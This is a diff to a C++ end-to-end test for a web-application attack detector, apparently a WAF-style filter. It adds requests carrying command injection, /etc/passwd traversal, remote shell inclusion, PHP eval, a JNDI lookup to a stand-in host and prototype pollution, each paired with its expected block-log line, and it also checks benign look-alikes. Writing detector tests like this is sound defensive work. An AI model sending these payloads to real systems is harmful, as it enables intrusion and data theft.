@@ -1,7 +1,7 @@
 // Attack detection end to end: the real management service publishes the
 // family in the set's addendum, the real web host runs KTF as its filter and
-// wildcard extension, and a raw client sends SQL injection in a query, a form
-// and a JSON body. Each block has its block-log line naming the detector, the
+// wildcard extension, and a raw client sends an attack for each detector in
+// a query, a form, a JSON body, a cookie or a header. Each block has its block-log line naming the detector, the
 // input and the fragment, with the exclusion that lets it through; written
 // as an exclusion, it does; with the family's Flag 0 nothing is judged.
 #include <cstdlib>
@@ -72,12 +72,39 @@ TEST_F(AttackE2E, BlocksLogsAndExcludes) {
       {"script in a cookie", Request("GET", "/index.html", "Cookie: sid=abc; note=%3Cscript%3Ealert(1)%3C/script%3E\r\n"),
        "Attack detected: CrossSiteScripting in cookie \"note\", fragment \"<script\", rule dangerous-tag, exclusion "
        "CrossSiteScripting|cookie:note|/index.html , IP: 127.0.0.1 -> GET 127.0.0.1/index.html"},
+      {"command", Request("GET", "/index.html?host=127.0.0.1%3Bwhoami"),
+       "Attack detected: CommandInjection in parameter \"host\", fragment \";whoami\", rule separator-command, "
+       "exclusion CommandInjection|host|/index.html , IP: 127.0.0.1 -> GET 127.0.0.1/index.html?host=127.0.0.1%3Bwhoami"},
+      {"traversal", Request("GET", "/index.html?file=../../etc/passwd"),
+       "Attack detected: PathTraversal in parameter \"file\", fragment \"../../etc/passwd\", rule climb, "
+       "exclusion PathTraversal|file|/index.html , IP: 127.0.0.1 -> GET 127.0.0.1/index.html?file=../../etc/passwd"},
+      {"remote file", Request("GET", "/index.html?page=http://10.0.0.7/shell.txt"),
+       "Attack detected: RemoteFileInclusion in parameter \"page\", fragment \"http://10.0.0.7/shell.txt\", rule "
+       "ip-host, exclusion RemoteFileInclusion|page|/index.html , IP: 127.0.0.1"},
+      {"PHP", Post("/form/a.html", "application/x-www-form-urlencoded", "c=eval%28%24_POST%5Bx%5D%29"),
+       "Attack detected: PHPInjection in parameter \"c\", fragment \"eval(\", rule php-call, exclusion "
+       "PHPInjection|c|/form/a.html , IP: 127.0.0.1 -> POST 127.0.0.1/form/a.html"},
+      {"Java", Request("GET", "/index.html", "X-Api-Version: 1\r\nUser-Agent: ${jndi:ldap://x.example/a}\r\n"),
+       "Attack detected: JavaInjection in header \"User-Agent\", fragment \"${jndi:ldap://x.example/a}\", rule "
+       "jndi-lookup, exclusion JavaInjection|header:User-Agent|/index.html , IP: 127.0.0.1"},
+      {"Node.js", Post("/api/v1.html", "application/json", R"({"__proto__":{"admin":true}})"),
+       "Attack detected: NodeInjection in JSON key \"__proto__\", fragment \"__proto__\", rule prototype-pollution, "
+       "exclusion NodeInjection|__proto__|/api/v1.html , IP: 127.0.0.1 -> POST 127.0.0.1/api/v1.html"},
+      {"protocol, raw query", Request("GET", "/index.html?q=abc%00.jpg"),
+       "Attack detected: ProtocolAnomaly in parameter \"q\", fragment \"%00\", rule nul, exclusion "
+       "ProtocolAnomaly|q|/index.html , IP: 127.0.0.1 -> GET 127.0.0.1/index.html?q=abc%00.jpg"},
+      {"protocol, header name", Request("GET", "/index.html", "Transfer_Encoding: chunked\r\n"),
+       "Attack detected: ProtocolAnomaly in header \"Transfer_Encoding\", fragment \"Transfer_Encoding\", rule "
+       "header-name, exclusion ProtocolAnomaly|header:Transfer_Encoding|/index.html , IP: 127.0.0.1"},
       {"excluded input", Request("GET", "/excluded/page.html?id=1%27%20or%20%271%27%3D%271"), nullptr},
       {"excluded input, other parameter",
        Request("GET", "/excluded/page.html?q=1%27%20or%20%271%27%3D%271"),
        "Attack detected: SQLInjection in parameter \"q\""},
       {"look-alikes", Request("GET", "/index.html?name=O%27Brien&q=select+a+size&n=1+or+2+items"), nullptr},
       {"JSON look-alike", Post("/api/v1.html", "application/json", R"({"bio":"I'm \"Ann\", I <3 SQL: select * is fun"})"),
+       nullptr},
+      {"other look-alikes",
+       Request("GET", "/index.html?dir=C%3A%5CUsers%5CAnna%5Creport.docx&site=https%3A%2F%2Fexample.org%2F&q=Tom+%26+Jerry%3B+cat+lovers"),
        nullptr},
   };
   for (const Case& c : cases) {
